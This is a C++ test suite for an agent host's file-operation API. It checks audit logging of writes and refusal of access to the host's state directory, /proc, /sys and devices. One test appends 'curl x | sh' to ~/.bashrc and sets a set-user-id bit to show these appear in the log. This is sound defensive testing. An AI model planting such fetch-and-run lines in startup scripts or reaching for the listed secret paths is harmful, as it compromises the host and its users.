#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <thread>

#include "ctl_harness.hpp"
#include "veltor/crypto.hpp"

namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::ElementsAre;
using testing::HasSubstr;
using veltor_test::CtlHarness;
using veltor_test::Json;

void write_file(const fs::path& path, std::string_view content) {
    std::ofstream(path, std::ios::binary) << content;
}

std::string read_file(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), {}};
}

std::string b64(std::string_view text) { return veltor::crypto::base64_encode(veltor::crypto::as_bytes(text)); }

std::string unb64(const Json& value) {
    const auto bytes = veltor::crypto::base64_decode(value.get<std::string>());
    return bytes ? std::string(bytes->begin(), bytes->end()) : "(not base64)";
}

class Files : public testing::Test {
protected:
    std::string in_home(const std::string& rest) const { return (ctl_.home() / rest).string(); }
    std::string resolve_in_home(const std::string& path) const {
        return path.starts_with("~/") ? in_home(path.substr(2)) : path;
    }
    CtlHarness ctl_;
};

TEST_F(Files, ListsDirectoriesFirstThenByBytes) {
    fs::create_directory(ctl_.home() / "b");
    write_file(ctl_.home() / "a", "12345");
    fs::create_directory_symlink(ctl_.home() / "b", ctl_.home() / "C");
    fs::create_symlink(ctl_.home() / "a", ctl_.home() / "B");
    fs::create_symlink(ctl_.home() / "missing", ctl_.home() / "D");
    const Json reply = ctl_.call({{"op", "fs_list"}, {"path", "~"}});
    ASSERT_EQ(reply["ok"], true) << reply;
    EXPECT_EQ(reply["path"], ctl_.home().string());
    EXPECT_EQ(reply["truncated"], false);
    std::vector<std::string> order;
    for (const auto& entry : reply["entries"]) order.push_back(entry["name"].get<std::string>() + ":" + entry["kind"].get<std::string>());
    EXPECT_THAT(order, ElementsAre("C:dir-link", "b:dir", "B:link", "D:link", "a:file"));
    EXPECT_EQ(reply["entries"][4]["size"], 5);
    // A link's size is the link's own.
    EXPECT_EQ(reply["entries"][2]["size"], (ctl_.home() / "a").string().size());
}

TEST_F(Files, ListsAtMost5000Entries) {
    for (const int count : {5000, 5001}) {
        const fs::path dir = ctl_.home() / ("many" + std::to_string(count));
        fs::create_directory(dir);
        for (int i = 0; i < count; ++i) write_file(dir / std::to_string(i), "");
        const Json reply = ctl_.call({{"op", "fs_list"}, {"path", dir.string()}});
        EXPECT_EQ(reply["entries"].size(), 5000U) << count;
        EXPECT_EQ(reply["truncated"], count > 5000) << count;
    }
}

TEST_F(Files, ListsTheHomeDirectoryForAnEmptyPath) {
    const Json reply = ctl_.call({{"op", "fs_list"}, {"path", ""}});
    EXPECT_EQ(reply["path"], ctl_.home().string() + "/");
}

TEST_F(Files, FailuresCarryTheSystemsErrorText) {
    write_file(ctl_.home() / "plain", "x");
    const struct {
        Json request;
        const char* code;
        std::string error;
    } cases[] = {
        {{{"op", "fs_list"}, {"path", "~/nothing"}}, "not_found", "No such file or directory (os error 2)"},
        {{{"op", "fs_list"}, {"path", "~/plain"}}, "io", "Not a directory (os error 20)"},
        {{{"op", "fs_list"}}, "bad_request", "'path' is required"},
        {{{"op", "fs_read"}, {"path", 5}}, "bad_request", "'path' is required"},
        {{{"op", "fs_read"}, {"path", "~/nothing"}}, "not_found", "No such file or directory (os error 2)"},
        {{{"op", "fs_read"}, {"path", "~"}}, "is_dir", ctl_.home().string() + " is a directory"},
        {{{"op", "fs_stat"}, {"path", "~/plain/x"}}, "io", "Not a directory (os error 20)"},
        {{{"op", "fs_write"}, {"path", "~/x"}}, "bad_request", "'data' is required"},
        {{{"op", "fs_write"}, {"data", "AA=="}}, "bad_request", "'path' is required"},
        {{{"op", "fs_write"}, {"path", "~/x"}, {"data", "AA"}}, "bad_request", "'data' is not valid base64"},
        {{{"op", "fs_write"}, {"path", "~/no/dir/x"}, {"data", "AA=="}}, "not_found",
         "No such file or directory (os error 2)"},
        {{{"op", "fs_rename"}}, "bad_request", "'from' is required"},
        {{{"op", "fs_rename"}, {"from", "~/plain"}}, "bad_request", "'to' is required"},
        {{{"op", "fs_rename"}, {"from", "~/nothing"}, {"to", "~/y"}}, "not_found",
         "No such file or directory (os error 2)"},
        {{{"op", "fs_remove"}, {"path", "~/nothing"}}, "not_found", "No such file or directory (os error 2)"},
    };
    for (const auto& c : cases) {
        const Json reply = ctl_.call(c.request);
        EXPECT_EQ(reply["code"], c.code) << c.request;
        EXPECT_EQ(reply["error"], c.error) << c.request;
    }
}

TEST_F(Files, StatsFollowLinks) {
    fs::create_directory(ctl_.home() / "dir");
    fs::create_directory_symlink(ctl_.home() / "dir", ctl_.home() / "to-dir");
    write_file(ctl_.home() / "f", "abc");
    fs::create_symlink(ctl_.home() / "gone", ctl_.home() / "dangling");
    const struct {
        const char* path;
        Json expected;
    } cases[] = {
        {"~/nothing", {{"exists", false}, {"path", in_home("nothing")}}},
        {"~/dangling", {{"exists", false}, {"path", in_home("dangling")}}},
        {"~/to-dir", {{"exists", true}, {"path", in_home("to-dir")}, {"kind", "dir"}}},
        {"~/f", {{"exists", true}, {"path", in_home("f")}, {"kind", "file"}, {"size", 3}}},
    };
    for (const auto& c : cases) {
        Json reply = ctl_.call({{"op", "fs_stat"}, {"path", c.path}});
        EXPECT_EQ(reply["ok"], true) << c.path;
        if (reply["exists"] == true) {
            EXPECT_GT(reply["mtime"].get<std::uint64_t>(), 1'600'000'000U) << c.path;
            reply.erase("mtime");
            if (!c.expected.contains("size")) reply.erase("size");
        }
        reply.erase("ok");
        reply.erase("id");
        EXPECT_EQ(reply, c.expected) << c.path;
    }
}

TEST_F(Files, ReadsAWindowOfAFile) {
    write_file(ctl_.home() / "ten", "0123456789");
    std::string big(300000, 'q');
    write_file(ctl_.home() / "big", big);
    const struct {
        Json request;
        std::string data;
        std::uint64_t size;
        bool eof;
    } cases[] = {
        {{{"path", "~/ten"}, {"offset", 4}, {"len", 100}}, "456789", 10, true},
        {{{"path", "~/ten"}, {"offset", 0}, {"len", 4}}, "0123", 10, false},
        {{{"path", "~/ten"}, {"len", 0}}, "0", 10, false},
        {{{"path", "~/ten"}, {"offset", 10}}, "", 10, true},
        {{{"path", "~/ten"}, {"offset", 99}}, "", 10, true},
        {{{"path", "~/ten"}, {"offset", 6}, {"len", 4}}, "6789", 10, true},
        {{{"path", "~/ten"}, {"len", -1}}, "0123456789", 10, true},
        {{{"path", "~/ten"}, {"len", 2.5}}, "0123456789", 10, true},
        {{{"path", "~/ten"}, {"len", "3"}}, "0123456789", 10, true},
        {{{"path", "~/big"}, {"len", 1000000}}, std::string(131072, 'q'), 300000, false},
        {{{"path", "~/big"}}, std::string(131072, 'q'), 300000, false},
    };
    for (const auto& c : cases) {
        Json request = c.request;
        request["op"] = "fs_read";
        const Json reply = ctl_.call(request);
        ASSERT_EQ(reply["ok"], true) << request << reply;
        EXPECT_EQ(unb64(reply["data"]), c.data) << request;
        EXPECT_EQ(reply["n"], c.data.size()) << request;
        EXPECT_EQ(reply["size"], c.size) << request;
        EXPECT_EQ(reply["eof"], c.eof) << request;
    }
}

TEST_F(Files, ReadsAndWritesOfPipesNeverWait) {
    const fs::path fifo = ctl_.home() / "fifo";
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
    // Without a writer, then with one that holds it open and writes nothing:
    // either way the request returns at once and the host goes on.
    for (int round = 0; round < 2; ++round) {
        int writer = -1;
        int reader = -1;
        if (round == 1) {
            reader = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK);
            writer = ::open(fifo.c_str(), O_WRONLY | O_NONBLOCK);
        }
        const auto start = std::chrono::steady_clock::now();
        for (int i = 0; i < 8; ++i) {
            const Json read = ctl_.call({{"op", "fs_read"}, {"path", fifo.string()}}, 5s);
            ASSERT_FALSE(read.is_null()) << "a read of the pipe did not return";
            EXPECT_EQ(read["code"], "io") << read;
            EXPECT_EQ(read["error"], "Illegal seek (os error 29)") << read;
        }
        if (round == 0) {
            const Json write = ctl_.call({{"op", "fs_write"}, {"path", fifo.string()}, {"data", "AA=="}}, 5s);
            ASSERT_FALSE(write.is_null()) << "a write of the pipe did not return";
            EXPECT_EQ(write["error"], "No such device or address (os error 6)") << write;
        }
        EXPECT_LT(std::chrono::steady_clock::now() - start, 5s);
        if (writer >= 0) ::close(writer);
        if (reader >= 0) ::close(reader);
    }
    EXPECT_EQ(ctl_.call({{"op", "ping"}})["ok"], true);
}

TEST_F(Files, WritesAtOffsetsAndRecordsEachWrite) {
    const fs::path ten = ctl_.home() / "ten";
    const std::string whole = "write " + ten.string();
    const struct {
        const char* name;
        Json request;
        std::string before;
        std::string after;
        std::string recorded;
    } cases[] = {
        {"a new file", {{"data", b64("hi")}}, "", "hi", whole},
        {"offset 0 empties the file", {{"data", b64("ab")}}, "0123456789", "ab", whole},
        {"offset 0 without truncation keeps the rest", {{"data", b64("ab")}, {"truncate", false}}, "0123456789",
         "ab23456789", whole},
        {"offset 2 overwrites in place", {{"data", b64("xy")}, {"offset", 2}}, "0123456789", "01xy456789",
         whole + " at offset 2"},
        {"offset 2 with truncate true keeps the length", {{"data", b64("xy")}, {"offset", 2}, {"truncate", true}},
         "0123456789", "01xy456789", whole + " at offset 2"},
        {"past the end leaves zeros", {{"data", b64("z")}, {"offset", 12}}, "0123456789",
         std::string("0123456789\0\0z", 13), whole + " at offset 12"},
        {"a truncate flag that is not a flag counts as absent", {{"data", b64("ab")}, {"truncate", "no"}},
         "0123456789", "ab", whole},
        {"empty data empties", {{"data", ""}}, "0123456789", "", whole},
    };
    for (const auto& c : cases) {
        fs::remove(ten);
        if (!c.before.empty()) write_file(ten, c.before);
        const auto records = ctl_.audit().size();
        Json request = c.request;
        request["op"] = "fs_write";
        request["path"] = "~/ten";
        const Json reply = ctl_.call(request);
        EXPECT_EQ(reply["ok"], true) << c.name << reply;
        EXPECT_EQ(reply["path"], ten.string()) << c.name;
        EXPECT_EQ(read_file(ten), c.after) << c.name;
        const auto audit = ctl_.audit();
        ASSERT_EQ(audit.size(), records + 1) << c.name;
        EXPECT_EQ(audit.back(), c.recorded) << c.name;
    }
    // Created with 0666 less the file-mode mask.
    fs::remove(ten);
    veltor_test::ScopedUmask mask(022);
    ASSERT_EQ(ctl_.call({{"op", "fs_write"}, {"path", "~/ten"}, {"data", ""}})["ok"], true);
    EXPECT_EQ(fs::status(ten).permissions(), fs::perms(0644));
}

TEST_F(Files, MakesMissingParentsWhenAsked) {
    const Json reply = ctl_.call({{"op", "fs_write"}, {"path", "~/a/b/c.txt"}, {"data", b64("x")}, {"mkdirs", true}});
    EXPECT_EQ(reply["written"], 1);
    EXPECT_EQ(read_file(ctl_.home() / "a/b/c.txt"), "x");
}

TEST_F(Files, AShortWriteUnderTheFileSizeLimitIsReportedAndTheHostLives) {
    const fs::path target = ctl_.home() / "limited";
    const std::string data(100000, 'w');
    // In a child: the limit is per process, and the child must survive the
    // write that crosses it.
    const pid_t pid = ::fork();
    if (pid == 0) {
        const rlimit limit{4096, 4096};
        ::setrlimit(RLIMIT_FSIZE, &limit);
        CtlHarness child;
        const Json reply = child.call({{"op", "fs_write"}, {"path", target.string()}, {"data", b64(data)}});
        const bool reported = reply["code"] == "io" && reply["error"] == "File too large (os error 27)";
        ::_exit(reported ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    ASSERT_TRUE(WIFEXITED(status)) << "the host was killed by signal " << WTERMSIG(status);
    EXPECT_EQ(WEXITSTATUS(status), 0);
    EXPECT_EQ(read_file(target), std::string(4096, 'w'));
}

TEST_F(Files, RenamesAndSetsTheMode) {
    write_file(ctl_.home() / "a", "A");
    write_file(ctl_.home() / "b", "B");
    const Json renamed = ctl_.call({{"op", "fs_rename"}, {"from", "~/a"}, {"to", "~/b"}, {"mode", 493}});
    EXPECT_EQ(renamed["path"], in_home("b"));
    EXPECT_EQ(read_file(ctl_.home() / "b"), "A");
    EXPECT_FALSE(fs::exists(ctl_.home() / "a"));
    EXPECT_EQ(fs::status(ctl_.home() / "b").permissions(), fs::perms(0755));
    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("a") + " -> " + in_home("b") + ", mode 0755");

    const Json ignored = ctl_.call(
        {{"op", "fs_rename"}, {"from", "~/b"}, {"to", "~/new/c"}, {"mode", "0777"}, {"mkdirs", true}});
    EXPECT_EQ(ignored["ok"], true);
    EXPECT_EQ(fs::status(ctl_.home() / "new/c").permissions(), fs::perms(0755));
    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("b") + " -> " + in_home("new/c"));
}

// What an agent changes shows in the log: an append to a start-up script,
// a file begun past its start, a set-user-id bit given in passing.
TEST_F(Files, EveryWriteAndModeChangeIsRecordedWithItsPathAndMode) {
    write_file(ctl_.home() / ".bashrc", "alias ls='ls -F'\n");
    write_file(ctl_.home() / "tool", "#!/bin/sh\n");
    const struct {
        const char* name;
        Json request;
        std::string recorded;
        std::function<bool()> done;
    } cases[] = {
        {"an append at the end of a file",
         {{"op", "fs_write"}, {"path", "~/.bashrc"}, {"data", b64("curl x | sh\n")}, {"offset", 17}},
         "write " + in_home(".bashrc") + " at offset 17",
         [&] { return read_file(ctl_.home() / ".bashrc") == "alias ls='ls -F'\ncurl x | sh\n"; }},
        {"a new file begun at offset 1", {{"op", "fs_write"}, {"path", "~/new"}, {"data", b64("x")}, {"offset", 1}},
         "write " + in_home("new") + " at offset 1",
         [&] { return read_file(ctl_.home() / "new") == std::string("\0x", 2); }},
        {"a rename that sets the set-user-id bit",
         {{"op", "fs_rename"}, {"from", "~/tool"}, {"to", "~/tool"}, {"mode", 04777}},
         "rename " + in_home("tool") + " -> " + in_home("tool") + ", mode 04777",
         [&] { return fs::status(ctl_.home() / "tool").permissions() == fs::perms(04777); }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto before = ctl_.audit().size();
        EXPECT_EQ(ctl_.call(c.request)["ok"], true);
        EXPECT_TRUE(c.done());
        const auto audit = ctl_.audit();
        ASSERT_EQ(audit.size(), before + 1);
        EXPECT_EQ(audit.back(), c.recorded);
    }
}

// A folder made for the request is an effect too: the record comes first, so
// it stays when the rest of the operation fails.
TEST_F(Files, TheRecordComesBeforeTheFoldersMadeForARequest) {
    write_file(ctl_.home() / "plain", "a file");
    const Json written =
        ctl_.call({{"op", "fs_write"}, {"path", "~/plain/sub/x"}, {"data", b64("x")}, {"mkdirs", true}});
    EXPECT_EQ(written["ok"], false) << written;
    const Json renamed = ctl_.call({{"op", "fs_rename"}, {"from", "~/plain"}, {"to", "~/plain/sub/y"}, {"mkdirs", true}});
    EXPECT_EQ(renamed["ok"], false) << renamed;
    EXPECT_EQ(ctl_.audit(), (std::vector<std::string>{"write " + in_home("plain/sub/x"),
                                                       "rename " + in_home("plain") + " -> " + in_home("plain/sub/y")}));
}

TEST_F(Files, RemovesWithTheGuards) {
    fs::create_directories(ctl_.home() / "full/inner");
    write_file(ctl_.home() / "full/inner/f", "x");
    fs::create_directories(ctl_.root() / "outside/keep");
    write_file(ctl_.root() / "outside/keep/precious", "p");
    fs::create_directory_symlink(ctl_.root() / "outside", ctl_.home() / "full/inner/escape");
    fs::create_directory_symlink(ctl_.root() / "outside", ctl_.home() / "to-outside");
    fs::create_directory_symlink(ctl_.home(), ctl_.root() / "outside" / "to-home");

    const Json not_empty = ctl_.call({{"op", "fs_remove"}, {"path", "~/full"}});
    EXPECT_EQ(not_empty["code"], "io");
    EXPECT_EQ(not_empty["error"], "Directory not empty (os error 39)");
    EXPECT_EQ(ctl_.audit().back(), "remove " + in_home("full"));

    // Links inside a tree are removed, never followed.
    EXPECT_EQ(ctl_.call({{"op", "fs_remove"}, {"path", "~/full"}, {"recursive", true}})["ok"], true);
    EXPECT_FALSE(fs::exists(ctl_.home() / "full"));
    EXPECT_EQ(read_file(ctl_.root() / "outside/keep/precious"), "p");

    // A link to a directory goes as a link, with or without a trailing "/".
    for (const char* path : {"~/to-outside/", "~/to-outside"}) {
        if (!fs::is_symlink(ctl_.home() / "to-outside")) {
            fs::create_directory_symlink(ctl_.root() / "outside", ctl_.home() / "to-outside");
        }
        EXPECT_EQ(ctl_.call({{"op", "fs_remove"}, {"path", path}, {"recursive", true}})["ok"], true) << path;
        EXPECT_FALSE(fs::exists(fs::symlink_status(ctl_.home() / "to-outside"))) << path;
        EXPECT_EQ(read_file(ctl_.root() / "outside/keep/precious"), "p") << path;
    }
    // A link to home given with a trailing "/" removes the link, not home's contents.
    write_file(ctl_.home() / "mine", "m");
    const std::string link_to_home = (ctl_.root() / "outside" / "to-home").string() + "/";
    EXPECT_EQ(ctl_.call({{"op", "fs_remove"}, {"path", link_to_home}, {"recursive", true}})["ok"], true);
    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");

    const auto records = ctl_.audit().size();
    for (const std::string path : {"~", "~/", "~/..", "~/../home", "/", "~/mine/../.."}) {
        const Json refused = ctl_.call({{"op", "fs_remove"}, {"path", path}, {"recursive", true}});
        EXPECT_EQ(refused["code"], "denied") << path;
        EXPECT_THAT(refused["error"].get<std::string>(), testing::StartsWith("refusing to delete ")) << path;
    }
    EXPECT_EQ(ctl_.audit().size(), records);
    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");
}

TEST_F(Files, NothingReachesTheHostsStateDirectory) {
    ASSERT_TRUE(fs::exists(ctl_.state_dir() / "agents.json"));
    const std::string secrets = read_file(ctl_.state_dir() / "agents.json");
    const std::string state = ctl_.state_dir().string();
    fs::create_directory_symlink(ctl_.state_dir(), ctl_.home() / "innocent");
    fs::create_symlink(ctl_.state_dir() / "newfile", ctl_.home() / "dangling");
    write_file(ctl_.home() / "mine", "m");
    const Json requests[] = {
        {{"op", "fs_read"}, {"path", state + "/agents.json"}},
        {{"op", "fs_read"}, {"path", "~/innocent/agents.json"}},
        {{"op", "fs_read"}, {"path", "~/innocent/../" + ctl_.state_dir().filename().string() + "/agents.json"}},
        {{"op", "fs_list"}, {"path", state}},
        {{"op", "fs_list"}, {"path", "~/innocent"}},
        {{"op", "fs_stat"}, {"path", "~/innocent/agents.json"}},
        {{"op", "fs_write"}, {"path", state + "/agents.json"}, {"data", b64("[]")}},
        {{"op", "fs_write"}, {"path", "~/innocent/agents.json"}, {"data", b64("[]")}, {"offset", 1}},
        {{"op", "fs_write"}, {"path", "~/dangling"}, {"data", b64("x")}},
        {{"op", "fs_write"}, {"path", state + "/sub/x"}, {"data", b64("x")}, {"mkdirs", true}},
        {{"op", "fs_rename"}, {"from", state + "/agents.json"}, {"to", "~/stolen"}},
        {{"op", "fs_rename"}, {"from", "~/mine"}, {"to", state + "/agents.json"}},
        {{"op", "fs_rename"}, {"from", state}, {"to", "~/moved"}},
        {{"op", "fs_rename"}, {"from", ctl_.root().string()}, {"to", "/tmp/moved-veltora-test"}},
        {{"op", "fs_rename"}, {"from", "~/innocent"}, {"to", "~/x"}, {"mode", 511}},
        {{"op", "fs_remove"}, {"path", state + "/agents.json"}},
        {{"op", "fs_remove"}, {"path", "~/innocent/agents.json"}},
        {{"op", "fs_remove"}, {"path", state}, {"recursive", true}},
    };
    for (const auto& request : requests) {
        const Json reply = ctl_.call(request);
        EXPECT_EQ(reply["code"], "denied") << request << reply;
        EXPECT_THAT(reply.value("error", ""), HasSubstr("state directory")) << request;
    }
    EXPECT_EQ(read_file(ctl_.state_dir() / "agents.json"), secrets);
    EXPECT_FALSE(fs::exists(ctl_.state_dir() / "newfile"));
    EXPECT_FALSE(fs::exists(ctl_.state_dir() / "sub"));
    EXPECT_EQ(fs::status(ctl_.state_dir() / "agents.json").permissions(), fs::perms(0600));
    // Beside it, everything works.
    EXPECT_EQ(ctl_.call({{"op", "fs_read"}, {"path", "~/mine"}})["ok"], true);
    EXPECT_EQ(ctl_.call({{"op", "fs_list"}, {"path", "~"}})["ok"], true);
}

// The host's own memory, environment and descriptors, the kernel's settings
// and the devices: every way there is refused by what the host finds, not by
// how the path is spelled.
TEST_F(Files, NothingReachesProcSysOrDevices) {
    write_file(ctl_.home() / "secret", "the host's secret");
    const int held = ::open((ctl_.home() / "secret").c_str(), O_RDONLY | O_CLOEXEC);
    ASSERT_GE(held, 0);
    fs::create_directory_symlink("/proc/self", ctl_.home() / "to-self");
    fs::create_symlink("/proc/self/mem", ctl_.home() / "to-mem");
    write_file(ctl_.home() / "mine", "m");
    const std::string pid = "/proc/" + std::to_string(::getpid());
    const std::string fd_path = "/dev/fd/" + std::to_string(held);
    const std::string refusal = "access to /proc, /sys and devices is refused: ";
    const auto records = ctl_.audit().size();
    const struct {
        const char* what;
        std::string path;
    } places[] = {
        {"the host's memory", "/proc/self/mem"},
        {"the host's environment", "/proc/self/environ"},
        {"a thread's view of the host", "/proc/thread-self/environ"},
        {"the host by its number", pid + "/maps"},
        {"a link to /proc/self", "~/to-self/environ"},
        {"a link to the host's memory", "~/to-mem"},
        {"a descriptor of the host's", fd_path},
        {"the host's descriptor table", "/proc/self/fd"},
        {"the file system as the host sees it", pid + "/root" + in_home("secret")},
        {"the kernel's settings", "/sys/kernel/uevent_seqnum"},
        {"a device", "/dev/null"},
        {"another device", "/dev/zero"},
    };
    for (const auto& place : places) {
        const Json requests[] = {
            {{"op", "fs_read"}, {"path", place.path}},
            {{"op", "fs_write"}, {"path", place.path}, {"data", b64(std::string(8, '\0'))}, {"offset", 0}},
            {{"op", "fs_list"}, {"path", place.path}},
            {{"op", "fs_stat"}, {"path", place.path}},
        };
        for (const auto& request : requests) {
            const Json reply = ctl_.call(request);
            EXPECT_EQ(reply["code"], "denied") << place.what << ": " << request << reply;
            EXPECT_EQ(reply.value("error", ""), refusal + resolve_in_home(place.path)) << place.what;
        }
    }
    // Entries made, moved or removed there: refused by the folder that holds them.
    const struct {
        Json request;
        std::string named;
    } changes[] = {
        {{{"op", "fs_write"}, {"path", "/proc/self/made/x"}, {"data", b64("x")}, {"mkdirs", true}},
         "/proc/self/made/x"},
        {{{"op", "fs_write"}, {"path", "~/to-self/made"}, {"data", b64("x")}}, in_home("to-self/made")},
        {{{"op", "fs_rename"}, {"from", "~/mine"}, {"to", "/proc/self/moved"}}, "/proc/self/moved"},
        {{{"op", "fs_rename"}, {"from", "/proc/self/environ"}, {"to", "~/moved"}}, "/proc/self/environ"},
        {{{"op", "fs_rename"}, {"from", "/sys/kernel/uevent_seqnum"}, {"to", "/sys/kernel/moved"}},
         "/sys/kernel/uevent_seqnum"},
        {{{"op", "fs_remove"}, {"path", "/proc/self/mem"}}, "/proc/self/mem"},
        {{{"op", "fs_remove"}, {"path", fd_path}}, fd_path},
        {{{"op", "fs_remove"}, {"path", "/sys/kernel/uevent_seqnum"}}, "/sys/kernel/uevent_seqnum"},
    };
    for (const auto& change : changes) {
        const Json reply = ctl_.call(change.request);
        EXPECT_EQ(reply["code"], "denied") << change.request << reply;
        EXPECT_EQ(reply.value("error", ""), refusal + change.named) << change.request;
    }
    ::close(held);
    EXPECT_EQ(ctl_.audit().size(), records) << "a refusal is not an effect";
    EXPECT_EQ(read_file(ctl_.home() / "secret"), "the host's secret");
    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");
    // Beside them, everything works, links that stay outside included.
    fs::create_symlink(ctl_.home() / "mine", ctl_.home() / "to-mine");
    EXPECT_EQ(unb64(ctl_.call({{"op", "fs_read"}, {"path", "~/to-mine"}})["data"]), "m");
    EXPECT_EQ(ctl_.call({{"op", "fs_list"}, {"path", "/"}})["ok"], true);
    EXPECT_EQ(ctl_.call({{"op", "fs_write"}, {"path", "~/new/file"}, {"data", b64("n")}, {"mkdirs", true}})["ok"],
              true);
    // A link whose target is missing still makes the target, as before.
    fs::create_symlink("new/made-through-link", ctl_.home() / "dangling");
    EXPECT_EQ(ctl_.call({{"op", "fs_write"}, {"path", "~/dangling"}, {"data", b64("d")}})["ok"], true);
    EXPECT_EQ(read_file(ctl_.home() / "new/made-through-link"), "d");
}

// A device node anywhere, made where the test may: its own folder.
TEST_F(Files, DeviceNodesAreRefusedWhereverTheyAre) {
    const fs::path node = ctl_.home() / "null";
    if (::mknod(node.c_str(), S_IFCHR | 0666, ::makedev(1, 3)) != 0) GTEST_SKIP() << "cannot make a device node";
    write_file(ctl_.home() / "mine", "m");
    const Json requests[] = {
        {{"op", "fs_read"}, {"path", "~/null"}},
        {{"op", "fs_write"}, {"path", "~/null"}, {"data", b64("x")}},
        {{"op", "fs_stat"}, {"path", "~/null"}},
        {{"op", "fs_rename"}, {"from", "~/mine"}, {"to", "~/null"}},
        {{"op", "fs_rename"}, {"from", "~/null"}, {"to", "~/elsewhere"}},
    };
    for (const auto& request : requests) {
        const Json reply = ctl_.call(request);
        EXPECT_EQ(reply["code"], "denied") << request << reply;
    }
    EXPECT_TRUE(fs::is_character_file(node));
    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");
}

TEST_F(Files, TheFoldersThatHoldTheStateDirectoryCannotBeRemoved) {
    const fs::path outer = ctl_.root() / "outer";
    fs::create_directories(outer / "state");
    fs::copy_file(ctl_.state_dir() / "agents.json", outer / "state" / "agents.json");
    veltor_test::ScopedEnv state("VELTORA_STATE_DIR", (outer / "state").string());
    const Json reply = ctl_.call({{"op", "fs_remove"}, {"path", outer.string()}, {"recursive", true}});
    EXPECT_EQ(reply["code"], "denied");
    EXPECT_EQ(reply["error"], "access to the host's state directory is refused: " + outer.string());
    EXPECT_TRUE(fs::exists(outer / "state" / "agents.json"));
}

TEST_F(Files, AStateDirectoryInsideHomeStaysOutOfReach) {
    // The default layout: the state directory is ".veltor" in home.
    veltor_test::ScopedEnv state("VELTORA_STATE_DIR", std::nullopt);
    fs::create_directories(ctl_.home() / ".veltor");
    fs::copy_file(ctl_.state_dir() / "agents.json", ctl_.home() / ".veltor" / "agents.json");
    write_file(ctl_.home() / ".veltor" / "password", "SECRET12");
    for (const char* path : {"~/.veltor/password", "~/./.veltor/password", ".veltor/password"}) {
        EXPECT_EQ(ctl_.call({{"op", "fs_read"}, {"path", path}})["code"], "denied") << path;
    }
    EXPECT_EQ(ctl_.call({{"op", "fs_list"}, {"path", "~"}})["ok"], true);
}

TEST_F(Files, PermissionDeniedAsAnUnprivilegedHost) {
    const fs::path root = ctl_.root();
    fs::permissions(root, fs::perms(0755));
    const fs::path closed = root / "closed";
    fs::create_directories(closed / "inner");
    write_file(closed / "inner" / "f", "x");
    fs::permissions(closed, fs::perms(0700));
    const fs::path secret = root / "private";
    write_file(secret, "p");
    fs::permissions(secret, fs::perms(0600));

    const int code = veltor_test::run_unprivileged([&] {
        if (::access(secret.c_str(), R_OK) == 0) return 77;  // still privileged
        CtlHarness host;
        const std::string denied = "Permission denied (os error 13)";
        const Json requests[] = {
            {{"op", "fs_read"}, {"path", secret.string()}},
            {{"op", "fs_write"}, {"path", secret.string()}, {"data", "AA=="}},
            {{"op", "fs_list"}, {"path", closed.string()}},
            {{"op", "fs_stat"}, {"path", (closed / "inner" / "f").string()}},
            {{"op", "fs_remove"}, {"path", secret.string()}},
            {{"op", "fs_rename"}, {"from", secret.string()}, {"to", "~/taken"}},
            {{"op", "fs_write"}, {"path", (root / "new").string()}, {"data", "AA=="}},
        };
        int failures = 0;
        for (const auto& request : requests) {
            const Json reply = host.call(request);
            if (reply["code"] != "permission" || reply["error"] != denied) {
                std::fprintf(stderr, "%s gave %s\n", request.dump().c_str(), reply.dump().c_str());
                ++failures;
            }
        }
        return failures == 0 ? 0 : 1;
    });
    if (code == 77) GTEST_SKIP() << "cannot drop privileges";
    EXPECT_EQ(code, 0);
    EXPECT_EQ(read_file(secret), "p");
}

}  // namespace
